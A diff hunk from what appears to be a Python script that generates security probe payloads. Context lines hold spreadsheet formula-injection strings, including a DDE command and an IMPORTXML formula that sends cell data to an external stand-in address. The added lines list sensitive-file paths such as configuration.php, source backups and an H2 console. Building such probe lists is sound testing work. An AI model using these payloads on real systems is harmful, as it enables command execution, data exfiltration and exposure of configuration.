@@ -1529,6 +1529,11 @@ for i, p in enumerate(["=cmd|' /C calc'!A0", "+HYPERLINK(\"http://203.0.113.9/x\
                        "=IMPORTXML(CONCAT(\"http://203.0.113.9/?\",A1),\"//a\")"]):
     three_ways("formula", probe_ctx[i % len(probe_ctx)], p)
 
+# Source and working files beside a page; version-control and config files.
+for path in ["/shop/anadir_old.jsp", "/app/view.php.", "/Default.aspx.cs", "/shop/Login.jsp.java", "/.gitignore",
+             "/configuration.php", "/h2-console/", "/blog/.hgignore"]:
+    add("sensitive-file", path)
+
 # dedupe, keep order
 seen = set()
 lines = []
